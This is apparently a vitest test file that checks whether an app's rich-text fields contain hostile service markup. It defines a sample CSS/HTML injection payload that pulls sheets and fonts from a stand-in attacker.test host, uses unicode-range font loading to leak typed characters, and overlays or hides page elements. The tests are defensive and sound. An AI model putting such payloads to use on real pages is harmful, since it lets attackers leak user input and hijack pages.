// Every field that shows a service's rich text, given one hostile answer: its styles reach
// nothing outside its block, it loads no sheet or font, and its links never take the page.
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { dispatch } from './events';
import { keys } from './store-keys';
import { makeTestApp, record } from './test-support';
import { touch } from './platform/testing/touch';
import { findInRich, richRoots } from './platform/view/rich-block';
import { installCards } from './shell/card-feed';
import { installContentView } from './shell/content-view';
import { installSections } from './shell/sections';
import { installTheme } from './shell/theme';
import { installFavorites } from './content/favorites-store';
import { questionReply, settle } from './visitprep/interview-fixtures';
import { CODE, reportSetup } from './visitprep/report-fixtures';

beforeEach(() => void vi.useFakeTimers());
afterEach(() => void vi.useRealTimers());

const ATTACK =
  '<style>@import url(http://attacker.test/sheet.css);' +
  '@font-face { font-family: leak; src: url(http://attacker.test/font?A); unicode-range: U+41 }' +
  '#header .menuSlideButton { display: none !important } input { font-family: leak }' +
  ':host-context(body) { background-image: url(http://attacker.test/host) }' +
  ':host { position: fixed !important; inset: 0; z-index: 99999 }</style>' +
  '<div id="IMH_InterviewDateTime">Shown <a href="http://attacker.test/go">here</a></div>';

async function cards(list: unknown[]) {
  const t = makeTestApp();
  t.app.state.uuid = CODE;
  t.p.persistent.setItem(keys.record(CODE), JSON.stringify(record(CODE, { cards: list })));
  installTheme(t.app);
  installSections(t.app);
  installContentView(t.app);
  installFavorites(t.app);
  installCards(t.app);
  dispatch(document, 'getCards', {});
  await vi.runAllTimersAsync();
  return t;
}

type Shown = { t: ReturnType<typeof makeTestApp>; block: Element };
const at = (t: Shown['t'], selector: string): Shown => ({ t, block: document.querySelector(selector)! });

const FIELDS: [string, (markup: string) => Promise<Shown>][] = [
  ['a card description', async (m) => at(await cards([{ type: 'data_card', title: 'Flu', description: m }]), '.cardText')],
  ['a promo text block', async (m) => at(await cards([{ type: 'promo_card', blocks: [{ type: 'text', attributes: { content: m } }] }]), '.promoText')],
  [
    'an interview question',
    async (m) => {
      const t = reportSetup();
      t.serveSetUp(questionReply(0, { text: m }));
      t.openForm();
      t.next();
      await settle();
      return at(t, '.imhQuestionText');
    },
  ],
  [
    'an interview report',
    async (m) => {
      const t = reportSetup();
      await t.finishInterview(m);
      return at(t, '.imhReport');
    },
  ],
  [
    'a saved report',
    async (m) => {
      const t = reportSetup();
      const cloudObj = { title: 'x', brand: 'pelmar', survey: 'Refill', content: '{}', action: 'undetermined', emailCopy: '', subject: 's' };
      const entry = { html: encodeURI(m), age: 45, gender: 'Male', title: 'x', surveyType: 'pharmacy refill', date: 'Mar 1, 2026', dname: 'Refill', cloudObj };
      t.p.persistent.setItem(keys.storedSurveys('pelmar'), JSON.stringify([entry]));
      t.app.reportShare.getSavedSurveys();
      t.app.reportShare.renderSurvey(0);
      await settle();
      return at(t, '#surveyText');
    },
  ],
];

describe.each(FIELDS)('rich text in %s', (_field, show) => {
  it('styles its own block only, and loads no sheet or font', async () => {
    const { block } = await show(ATTACK);
    expect(findInRich(block, '#IMH_InterviewDateTime')?.textContent).toContain('Shown');
    expect(getComputedStyle(document.querySelector('#header .menuSlideButton')!).display).not.toBe('none');
    expect(document.querySelectorAll('style')).toHaveLength(0);
    const kept = richRoots(block).flatMap((r) => [...r.querySelectorAll('style')].map((s) => s.textContent ?? ''));
    expect(kept.join('')).toContain(':host');
    expect(kept.join('')).not.toMatch(/@import|@font-face|host-context|attacker/);
  });

  it('hands a tapped link to the opener, and the page never follows it', async () => {
    const { t, block } = await show(ATTACK);
    const clicks: Event[] = [];
    const seen = (e: Event) => void clicks.push(e);
    document.addEventListener('click', seen);
    touch(findInRich(block, 'a')!);
    document.removeEventListener('click', seen);
    expect(t.p.opened).toEqual(['http://attacker.test/go']);
    expect(clicks.map((e) => e.defaultPrevented)).toEqual([true]);
  });
});
